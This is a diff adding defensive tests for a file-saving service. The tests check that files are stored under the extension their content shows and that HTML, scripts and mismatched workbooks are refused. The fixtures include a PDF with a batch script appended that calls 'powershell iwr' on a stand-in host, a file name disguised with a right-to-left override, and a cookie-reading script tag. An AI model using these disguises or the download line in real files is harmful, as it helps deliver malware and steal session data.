@@ -67,6 +67,34 @@ describe('host services behind the bridge', () => {
     expect(await readFile(r.chemin, 'utf8')).toBe('{"a":1}');
   });
 
+  // A PDF that ends with a script, and a page of HTML, as a mail brings them.
+  const pdfPuisScript = Buffer.concat([Buffer.from('%PDF-1.4\n1 0 obj<<>>endobj\ntrailer<<>>\n%%EOF\n'), Buffer.from('@echo off\r\npowershell -c "iwr http://x"\r\n')]);
+  const pageHtml = Buffer.from('<html><script>alert(document.cookie)</script></html>');
+
+  it.each([
+    ['a PDF named with a right-to-left override and .cmd', 'facture-Q-9000\u202Efdp.cmd', pdfPuisScript, 'cmd', 'facture-Q-9000fdp.cmd.pdf'],
+    ['a PDF named .html', 'facture-Q-9001.html', pdfPuisScript, '.html', 'facture-Q-9001.html.pdf'],
+    ['a PNG asked as .svg', 'logo.svg', Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0]), 'svg', 'logo.svg.png'],
+  ])('writes %s under the extension its bytes show', async (_cas, nom, octets, ext, attendu) => {
+    const { appel, documents } = await services();
+    const r = await appel({ frame: cadre() }, 'enregistrerFichier', nom, octets.toString('base64'), ext);
+    expect(r).toEqual({ ok: true, annule: false, chemin: path.join(documents, attendu) });
+    expect(await readdir(documents)).toEqual([attendu]);
+  });
+
+  it.each([
+    ['a page of HTML', 'facture-Q-9001.html', pageHtml, 'html'],
+    ['a page of HTML asked as a PDF', 'facture-Q-9001.pdf', pageHtml, 'pdf'],
+    ['a script', 'lancer.cmd', Buffer.from('@echo off'), 'cmd'],
+    ['a workbook that is no zip', 'classeur.xlsx', pageHtml, 'xlsx'],
+  ])('refuses %s and writes nothing', async (_cas, nom, octets, ext) => {
+    const { appel, documents } = await services();
+    const r = await appel({ frame: cadre() }, 'enregistrerFichier', nom, octets.toString('base64'), ext);
+    expect(r).toMatchObject({ ok: false, annule: false });
+    expect(r.raison).toMatch(/ne peut pas être enregistré/);
+    await expect(readdir(documents)).rejects.toThrow();
+  });
+
   it('prints nothing and says why without a print command', async () => {
     const { appel, rendu, documents } = await services();
     const r = await appel({ frame: cadre() }, 'imprimer');
